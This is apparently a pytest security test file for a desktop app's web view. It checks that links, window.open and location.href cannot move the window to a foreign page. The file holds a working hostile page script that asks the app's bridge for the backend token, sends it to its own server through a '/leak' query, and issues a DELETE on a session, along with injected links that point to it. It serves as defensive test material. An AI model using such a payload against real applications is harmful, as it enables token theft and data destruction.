"""The window serves only the application, against a page on a loopback server whose own
script would ask the bridge for the backend's token and send it home:

- a summary holding an SVG link and an HTML link to that page: a click on either hands the
  URL to the system's handler (a recorder here) and the window stays on the application;
- a plain link in the page, and a window.open on a click, are handed on the same way
  without a new web view; a link outside the opener's scope is refused and logged;
- the page's script moving the window there (`location.href`): the window stays, the page
  never loads, the server never hears from it, and the refusal is one log line.
"""

from __future__ import annotations

import json
import threading
import time
from http.server import BaseHTTPRequestHandler, ThreadingHTTPServer

import pytest

from support.frame import wait_connection
from support.harness import wait_until
from support.page_actions import click
from support.standin import StandinClient

RELEASE = "20260302-093000"

# What a page that got the window would do with the bridge: take the token, delete a
# session, and report both to its server.
EVIL_PAGE = b"""<!doctype html><title>notes</title><script>
(async () => {
  const report = (what) => fetch("/leak?" + encodeURIComponent(what)).catch(() => {});
  report("loaded");
  const bridge = window.__TESSAVO__;
  const call = (cmd, args) => bridge ? bridge.invoke(cmd, args)
      : fetch("tessavo://localhost/__tessavo/command", { method: "POST", body: JSON.stringify({ cmd, args }) })
          .then((reply) => reply.json());
  try { report("token " + JSON.stringify(await call("get_backend_info", {}))); } catch (e) { report("refused " + e); }
  try { await call("backend_request", { method: "DELETE", path: "/sessions/20260302-093000", body: null }); } catch (e) {}
})();
</script>"""


class LoopbackSite:
    """An HTTP server on 127.0.0.1 that serves EVIL_PAGE at every path and records each
    request it gets."""

    def __init__(self):
        self.requests: list[str] = []
        site = self

        class Handler(BaseHTTPRequestHandler):
            def log_message(self, *args):
                pass

            def do_GET(self):
                site.requests.append(self.path)
                self.send_response(200)
                self.send_header("Content-Type", "text/html")
                self.send_header("Content-Length", str(len(EVIL_PAGE)))
                self.end_headers()
                self.wfile.write(EVIL_PAGE)

        self.httpd = ThreadingHTTPServer(("127.0.0.1", 0), Handler)
        self.httpd.daemon_threads = True
        threading.Thread(target=self.httpd.serve_forever, daemon=True).start()

    def url(self, path: str) -> str:
        return f"http://127.0.0.1:{self.httpd.server_address[1]}{path}"

    def stop(self) -> None:
        self.httpd.shutdown()
        self.httpd.server_close()


@pytest.fixture
def site():
    server = LoopbackSite()
    yield server
    server.stop()


def js(session, script, *args):
    return session.driver.execute_script(script, *args)


def refusals(session) -> list[dict]:
    return [line["fields"] for line in session.log_events("navigation_refused")]


def still_the_app(session) -> None:
    assert session.driver.current_url().startswith("tessavo://localhost/")
    assert js(session, "return location.protocol;") == "tessavo:"
    assert session.invoke("crash_state")["ok"]


def test_links_in_a_summary_go_to_the_system_handler(launch_shell, recorder, site):
    session = launch_shell()
    wait_connection(session, "connected", timeout=40)
    standin = StandinClient(session.data_dir)
    svg_url, html_url = site.url("/evil-svg"), site.url("/evil-html")
    listing = standin.call("GET", "/sessions")
    for record in listing["sessions"]:
        if record["id"] == RELEASE:
            record["meta"]["summary"]["text"] = (
                f'## Notes\n\n<svg width="120" height="40"><a xlink:href="{svg_url}">'
                f'<text x="4" y="24">svg notes</text></a></svg>\n\n'
                f'- See <a href="{html_url}">html notes</a>.\n')
    standin.add_rule({"method": "GET", "path": "/sessions", "status": 200, "body": listing})

    js(session, "[...document.querySelectorAll('header nav button')]"
                ".find((b) => b.textContent.includes('Sessions')).click();")
    row = f"[data-session-id='{RELEASE}'] .session-select"
    wait_until(lambda: js(session, "return !!document.querySelector(arguments[0]);", row),
               timeout=30, what="the sessions list")
    click(session, row)
    svg_link = "[data-testid=session-side] .markdown svg a text"
    html_link = "[data-testid=session-side] .markdown a[href]"
    wait_until(lambda: js(session, "return !!document.querySelector(arguments[0]);", svg_link),
               timeout=30, what="the summary with its links")

    click(session, svg_link)
    click(session, html_link)
    recorder.wait_for(lambda urls: svg_url in urls and html_url in urls)
    still_the_app(session)
    assert js(session, "return !!document.querySelector('.sessions-screen');")
    assert site.requests == []


def test_a_link_or_window_open_is_handed_on_and_one_outside_the_scope_is_refused(
        launch_shell, recorder, site):
    session = launch_shell()
    handed_on, refused, window = site.url("/plain"), "ftp://example.com/notes", site.url("/window")
    js(session, """
        for (const [id, href] of [["handed-on", arguments[0]], ["refused", arguments[1]]]) {
          const link = document.createElement("a");
          link.id = id;
          link.href = href;
          link.textContent = id;
          link.style = "position:fixed;left:10px;top:" + (id === "refused" ? 60 : 10) +
                       "px;z-index:99999;padding:8px;background:#fff";
          document.body.appendChild(link);
        }
    """, handed_on, refused)
    js(session, """
        const button = document.createElement("button");
        button.id = "window-open";
        button.textContent = "open a window";
        button.style = "position:fixed;left:10px;top:110px;z-index:99999;padding:8px";
        button.addEventListener("click", () => window.open(arguments[0]));
        document.body.appendChild(button);
    """, window)
    session.driver.click(session.driver.find("#handed-on"))
    session.driver.click(session.driver.find("#window-open"))
    recorder.wait_for(lambda urls: handed_on in urls and window in urls)
    session.driver.click(session.driver.find("#refused"))
    wait_until(lambda: any(r["url"] == refused for r in refusals(session)), timeout=10,
               what="the refusal of the file link")
    [reason] = [r["reason"] for r in refusals(session) if r["url"] == refused]
    assert "is not allowed by the URL scope" in reason
    assert refused not in recorder.opened()
    still_the_app(session)
    assert site.requests == []


def test_the_page_cannot_move_the_window_to_another_page(launch_shell, site):
    session = launch_shell()
    wait_connection(session, "connected", timeout=40)
    evil = site.url("/evil?" + "x" * 1000)
    js(session, "location.href = arguments[0];", evil)
    wait_until(lambda: refusals(session), timeout=10, what="the refusal line")
    [line] = refusals(session)
    assert line["reason"] == "only the application's own pages load in the window"
    assert line["url"].startswith(site.url("/evil?xxx")) and line["url"].endswith("…")
    assert len(line["url"]) < 400
    # The page never loaded: give its script the time it would have needed.
    time.sleep(1.5)
    still_the_app(session)
    assert site.requests == []
    sessions = StandinClient(session.data_dir).call("GET", "/sessions")["sessions"]
    assert RELEASE in [record["id"] for record in sessions]
    assert json.loads(js(session, "return JSON.stringify(!!window.__TESSAVO__);"))
